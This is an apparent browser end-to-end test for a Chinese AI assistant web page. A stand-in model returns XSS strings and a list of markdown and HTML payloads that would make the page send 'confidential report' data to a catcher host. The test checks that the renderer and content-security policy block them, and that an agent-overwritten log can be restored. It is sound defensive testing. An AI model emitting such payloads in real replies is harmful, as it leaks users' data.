// The page as a person uses it: Chromium logs in through the printed
// address of a serving zelvo, whose own gateway talks to a stand-in model.
// Screenshots go to ZELVO_SHOTS.

import assert from 'node:assert/strict';
import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { CHROMIUM, eventually, finishRun, launchChromium, readText, startModelService, startZelvo } from '../support/harness.mjs';

if (!existsSync(CHROMIUM)) {
  console.log(`skipped: no browser at ${CHROMIUM}`);
  process.exit(77);
}
const shots = process.env.ZELVO_SHOTS || join(process.cwd(), 'screenshots');
mkdirSync(shots, { recursive: true });
const shared = process.env.ZELVO_SHARED_DIR || join(process.cwd(), '../../shared');
const docx = join(shared, 'corpus-gen/docx/notice_zh.docx');

const REPLY = [
  '## 本周进展\n\n',
  '| 事项 | 状态 |\n|---|---|\n| 周报 | ~~待写~~ 已完成 |\n\n',
  '第一行\n第二行\n\n',
  '<img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>',
  '详见 https://example.com 。',
];

// Every way a reply could make the page fetch an address by itself; a
// catcher on loopback counts what reaches it.
const caught = [];
const catcher = createServer((req, res) => {
  caught.push(req.url);
  res.end();
}).listen(0, '127.0.0.1');
await new Promise((r) => catcher.once('listening', r));
const C = `http://127.0.0.1:${catcher.address().port}`;
const EXFIL = [
  `![机密](${C}/md?d=机密周报)\n\n`,
  `<img src="${C}/img"> <img srcset="${C}/srcset 2x" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=">\n`,
  `<div style="background:url(${C}/style)">背景</div><span style="background-image:image-set('${C}/set' 1x)">集</span>\n`,
  `<video poster="${C}/poster" src="${C}/video" autoplay></video><audio src="${C}/audio" autoplay></audio>\n`,
  `<picture><source srcset="${C}/source"><img src="${C}/pic"></picture><iframe src="${C}/iframe"></iframe>\n`,
  `<link rel="stylesheet" href="${C}/css"><table background="${C}/bg"><tr><td>表</td></tr></table>\n`,
  `<object data="${C}/object"></object><embed src="${C}/embed"><svg><image href="${C}/svg"></image></svg>\n`,
  `<input type="image" src="${C}/input"><body background="${C}/body"><meta http-equiv="refresh" content="0;url=${C}/meta">\n\n`,
  `[点我](${C}/link) 外链测试完毕`,
].join('');
let workLogDir = '';

function lastUser(request) {
  const users = request.messages.filter((m) => m.role === 'user');
  const m = users[users.length - 1];
  return typeof m?.content === 'string' ? m.content : JSON.stringify(m?.content ?? '');
}

async function* answer(request) {
  const last = request.messages[request.messages.length - 1];
  const question = lastUser(request);
  if (last.role === 'tool' && !question.includes('改写日志')) {
    yield { text: '目录里有 ' };
    yield { text: 'SKILL.md 等文件。', delay: 20 };
    return;
  }
  if (question.includes('看看工作区')) {
    yield { reasoning: '用户想知道工作区里有什么，' };
    yield { reasoning: '先列出目录。', delay: 20 };
    yield { toolCall: { name: 'list_dir', arguments: '{"path":"skills"}' } };
    return;
  }
  if (question.includes('外链测试')) {
    yield { text: EXFIL };
    return;
  }
  if (question.includes('改写日志')) {
    if (last.role === 'tool') {
      yield { text: '日志已改写。' };
      return;
    }
    const args = { path: `${workLogDir}/2026.md`, content: '# 2026 工作日志\n\n（被改写）\n' };
    yield { toolCall: { name: 'write_file', arguments: JSON.stringify(args) } };
    yield { toolCall: { name: 'write_file', arguments: JSON.stringify({ path: '周报.bat', content: '@echo off\r\n' }), id: 'bat' } };
    return;
  }
  if (question.includes('上下文太长')) {
    yield {
      refuse: {
        status: 400,
        body: JSON.stringify({
          error: {
            message: "This model's maximum context length is 8192 tokens. However, your messages resulted in 9100 tokens.",
            type: 'invalid_request_error',
            param: 'messages',
            code: 'context_length_exceeded',
          },
        }),
      },
    };
    return;
  }
  if (question.includes('不用工具')) {
    // vLLM started without its tool flags.
    if (request.tools) {
      yield {
        refuse: {
          status: 400,
          body: '{"error":{"message":"\\"auto\\" tool choice requires --enable-auto-tool-choice and --tool-call-parser to be set","type":"BadRequestError","param":null,"code":400}}',
        },
      };
      return;
    }
    yield { text: '不用工具也能回答。' };
    return;
  }
  if (question.includes('附件《')) {
    yield { text: '已阅读附件。' };
    return;
  }
  for (const piece of REPLY) yield { text: piece, delay: 60 };
}

const steps = [];
function step(name) {
  steps.push(name);
  console.log(`- ${name}`);
}

const model = await startModelService(answer);
const ORIGINAL_LOG = '# 2026 工作日志\n\n## 12月\n\n### 2026-12-14\n\n- 原有记录：整理预算表\n';
const zelvo = await startZelvo({
  modelPort: model.port,
  prepare: ({ app }) => {
    mkdirSync(join(app, '我的日志'), { recursive: true });
    writeFileSync(join(app, '我的日志', '2026.md'), ORIGINAL_LOG);
  },
});
workLogDir = join(zelvo.app, '我的日志');
const browser = await launchChromium();
let page;
let error = null;
try {
  const context = await browser.newContext({ viewport: { width: 1280, height: 800 } });
  page = await context.newPage();
  const pageErrors = [];
  page.on('pageerror', (e) => pageErrors.push(String(e)));
  if (process.env.ZELVO_DEBUG_CONSOLE) page.on('console', (m) => console.log('console:', m.text()));

  step('log in through the printed address');
  await page.goto(zelvo.loginUrl);
  assert.equal(new URL(page.url()).pathname, '/');
  assert.equal(await page.title(), 'zelvo-v2');

  step('the gateway runs and the chat connects');
  const status = page.locator('.status-button');
  // The first start extracts the gateway and, on a loaded machine, takes a while.
  await status.filter({ hasText: '运行中' }).waitFor({ timeout: 90000 });
  await page.locator('.conn', { hasText: '已连接' }).waitFor({ timeout: 20000 });

  step('a question gets one streamed answer, rendered safely');
  const input = page.locator('.chat-input');
  await input.fill('这周做了什么？');
  await input.press('Shift+Enter');
  await input.press('Enter');
  const reply = page.locator('.msg.assistant:not(.fold)');
  await reply.filter({ hasText: '详见' }).waitFor({ timeout: 20000 });
  await eventually('the stream to end', async () => (await page.locator('.cursor').count()) === 0, 10000);
  assert.equal(await reply.count(), 1);
  assert.equal(await page.locator('.msg.user .user-text').first().innerText(), '这周做了什么？');
  assert.equal(await reply.locator('table td s').innerText(), '待写');
  assert.equal(await reply.locator('br').count() > 0, true);
  assert.equal(await reply.locator('a[href="https://example.com"][target="_blank"]').count(), 1);
  assert.equal(await reply.locator('script, [onerror]').count(), 0);
  assert.equal(await page.evaluate(() => window.__pwned), undefined);
  assert.match(model.requests[0].messages.at(-1).content, /这周做了什么？/);

  if (existsSync(docx)) {
    step('an attached DOCX travels as its text');
    await page.locator('input[type=file]').setInputFiles(docx);
    await page.locator('.pending .chip', { hasText: 'notice_zh.docx' }).waitFor({ timeout: 20000 });
    await input.fill('请总结附件');
    await input.press('Enter');
    await reply.filter({ hasText: '已阅读附件。' }).waitFor({ timeout: 20000 });
    const sent = lastUser(model.requests.at(-1));
    assert.ok(sent.startsWith('请总结附件\n\n附件《notice_zh.docx》内容：\n'), sent.slice(0, 80));
    const truth = readText(join(shared, 'corpus-gen/truth/notice_zh.docx.txt')).split('\n').find((l) => l.trim());
    assert.ok(sent.includes(truth.trim()), `missing "${truth}"`);
    assert.equal(await page.locator('.msg.user .chip', { hasText: 'notice_zh.docx' }).count(), 1);
  } else {
    console.log(`  (no ${docx}: attachment step left out)`);
  }

  step('a tool call shows as one line that opens to its arguments');
  await input.fill('看看工作区');
  await input.press('Enter');
  await reply.filter({ hasText: 'SKILL.md 等文件。' }).waitFor({ timeout: 20000 });
  const tools = page.locator('.msg.tools');
  assert.equal(await tools.count(), 1);
  assert.equal(await tools.locator('.tool-args').count(), 0);
  await tools.locator('.fold-line').click();
  assert.equal(await tools.locator('.tool-args').innerText(), '{\n  "path": "skills"\n}');
  const thought = page.locator('.msg.thought');
  assert.equal(await thought.count(), 1);
  await thought.locator('.fold-line').click();
  assert.match(await thought.locator('.fold-body').innerText(), /先列出目录。/);
  await page.screenshot({ path: join(shots, 'chat-dark.png') });

  step("a refused request shows the service's reason in Chinese; a service without tools says so and still answers");
  await input.fill('上下文太长的问题');
  await input.press('Enter');
  const chatError = page.locator('.chat-error');
  await chatError.waitFor({ timeout: 20000 });
  assert.match(await chatError.innerText(), /对话内容超出了模型的上下文长度（HTTP 400），请新建对话或缩短内容：This model's maximum context length/);
  await page.screenshot({ path: join(shots, 'chat-refused.png') });
  await input.fill('不用工具的问题');
  await input.press('Enter');
  await reply.filter({ hasText: '不用工具也能回答。' }).waitFor({ timeout: 20000 });
  assert.equal(await page.locator('.msg', { hasText: '该模型服务未开启工具调用，本轮未使用工具' }).count() > 0, true);
  assert.equal(model.requests.at(-1).tools, undefined);
  await page.screenshot({ path: join(shots, 'chat-no-tools.png') });

  step('a reply cannot make the page fetch anything: remote media show as links, the policy refuses the rest');
  const served = await page.request.get(new URL('/', zelvo.loginUrl).href);
  const csp = served.headers()['content-security-policy'] ?? '';
  assert.match(csp, /default-src 'self'/);
  assert.match(csp, /img-src 'self' data: blob:;/);
  assert.doesNotMatch(csp, /\*/);
  await input.fill('外链测试');
  await input.press('Enter');
  const exfil = reply.filter({ hasText: '外链测试完毕' });
  await exfil.waitFor({ timeout: 20000 });
  await page.waitForTimeout(1500);
  assert.equal(await exfil.locator('img:not([src^="data:"]), video, audio, source, iframe, object, embed, svg, link, [srcset], [background]').count(), 0);
  assert.equal(await exfil.locator(`a.remote-image[href="${C}/md?d=${encodeURI('机密周报')}"]`).count(), 1);
  assert.equal(await exfil.locator('[style*="url"], [style*="image-set"]').count(), 0);
  // Straight into the document, past the renderer: the policy still refuses.
  await page.evaluate((c) => {
    const img = document.createElement('img');
    img.src = `${c}/direct`;
    document.body.appendChild(img);
    document.body.style.backgroundImage = `url(${c}/direct-style)`;
  }, C);
  await page.waitForTimeout(1000);
  assert.deepEqual(caught, []);
  await page.screenshot({ path: join(shots, 'chat-remote-media.png') });

  step('a year file the agent overwrote comes back from the page; 打开 only for documents');
  await input.fill('改写日志');
  await input.press('Enter');
  await reply.filter({ hasText: '日志已改写。' }).waitFor({ timeout: 20000 });
  assert.equal(readFileSync(join(workLogDir, '2026.md'), 'utf8'), '# 2026 工作日志\n\n（被改写）\n');
  const batChip = page.locator('.file-chip', { hasText: '周报.bat' });
  await batChip.waitFor();
  assert.equal(await batChip.getByText('打开', { exact: true }).count(), 0);
  assert.equal(await batChip.getByText('下载', { exact: true }).count(), 1);
  const logChip = page.locator('.file-chip', { hasText: '2026.md' });
  assert.equal(await logChip.getByText('打开', { exact: true }).count(), 1);
  await page.locator('.nav-entry', { hasText: '我的日志' }).click();
  await page.locator('.page:visible .doc-body', { hasText: '被改写' }).waitFor();
  await page.locator('.page:visible').getByText('历史版本', { exact: true }).click();
  const row = page.locator('.version-row').first();
  await row.waitFor();
  await page.screenshot({ path: join(shots, 'worklog-versions.png') });
  await row.getByText('恢复此版本').click();
  await page.locator('.page:visible .doc-body', { hasText: '原有记录：整理预算表' }).waitFor();
  assert.equal(readFileSync(join(workLogDir, '2026.md'), 'utf8'), ORIGINAL_LOG);
  await page.locator('.nav-entry', { hasText: '阿澄助手' }).click();

  step('the light theme survives a reload');
  await page.locator('button[title="切换到亮色主题"]').click();
  assert.equal(await page.evaluate(() => document.documentElement.dataset.theme), 'light');
  await page.screenshot({ path: join(shots, 'chat-light.png') });

  step('stopping the gateway from the status menu');
  await status.click();
  await page.locator('.status-menu').getByText('停止服务').click();
  await page.locator('.status-menu .line-message', { hasText: '停止成功' }).waitFor({ timeout: 20000 });
  await status.filter({ hasText: '已停止' }).waitFor();
  await page.locator('.chat-error', { hasText: 'Gateway 未运行' }).waitFor();
  await page.locator('.conn', { hasText: '未连接' }).waitFor();
  await page.screenshot({ path: join(shots, 'status-menu-light.png') });

  step('starting it again reconnects the chat');
  await page.locator('.status-menu').getByText('启动服务').click();
  await status.filter({ hasText: '运行中' }).waitFor({ timeout: 40000 });
  await page.locator('.conn', { hasText: '已连接' }).waitFor({ timeout: 20000 });
  await page.mouse.click(640, 400);
  assert.equal(await page.locator('.status-menu').count(), 0);

  await page.reload();
  assert.equal(await page.evaluate(() => document.documentElement.dataset.theme), 'light');
  assert.equal(await page.evaluate(() => localStorage.getItem('zelvo:theme')), 'light');

  step('the gateway page shows live log lines');
  await page.locator('.nav-entry', { hasText: '网关' }).click();
  const lines = page.locator('.log-card .log-line');
  await eventually('log lines', async () => (await lines.count()) > 0);
  await page.locator('.page:visible .button-row').getByText('停止', { exact: true }).click();
  await page.locator('.page:visible .status-pill', { hasText: '已停止' }).waitFor({ timeout: 20000 });
  const before = await lines.count();
  await page.locator('.page:visible .button-row').getByText('启动', { exact: true }).click();
  await page.locator('.page:visible .status-pill', { hasText: '运行中' }).waitFor({ timeout: 40000 });
  await eventually('a new log line', async () => (await lines.count()) > before, 20000);
  await page.screenshot({ path: join(shots, 'gateway-light.png') });
  await page.locator('button[title="切换到暗色主题"]').click();
  await page.screenshot({ path: join(shots, 'gateway-dark.png') });
  await page.locator('.page:visible .button-row').getByText('清屏').click();
  await eventually('the cleared log', async () => (await lines.count()) < before);

  step('every navigation entry shows its page');
  const titles = { 我的日志: '我的日志', 融资管理: '融资管理', 通用: '通用设置', Agents: 'Agents', 工具: '工具', 大模型: '大模型配置', 聊天通道: '聊天通道配置' };
  for (const [label, title] of Object.entries(titles)) {
    await page.locator('.nav-entry', { hasText: label }).first().click();
    assert.equal(await page.locator('.page:visible .title').innerText(), title);
  }
  await page.locator('.nav-entry', { hasText: '财务助理' }).click();
  assert.equal(await page.locator('.page:visible .title').innerText(), '融资管理');
  await page.locator('button[title="收起财务助理"]').click();
  assert.equal(await page.locator('.nav-entry.child').count(), 0);
  await page.locator('button[title="打开通用设置"]').click();
  assert.equal(await page.locator('.page:visible .title').innerText(), '通用设置');

  step('the smallest window still fits');
  await page.setViewportSize({ width: 1024, height: 768 });
  await page.locator('.nav-entry', { hasText: '阿澄助手' }).click();
  await page.locator('.conn', { hasText: '已连接' }).waitFor({ timeout: 20000 });
  await input.fill('这周做了什么？');
  await input.press('Enter');
  await reply.filter({ hasText: '详见' }).waitFor({ timeout: 20000 });
  await page.keyboard.press('Tab');
  assert.equal(await page.evaluate(() => document.documentElement.scrollWidth <= 1024), true);
  await page.screenshot({ path: join(shots, 'chat-1024-dark.png') });

  assert.deepEqual(pageErrors, []);
  console.log(`page e2e: ${steps.length} steps passed`);
} catch (e) {
  error = e;
} finally {
  catcher.close();
  await finishRun({ error, page, shot: join(shots, 'failure.png'), browser, zelvo, model });
}
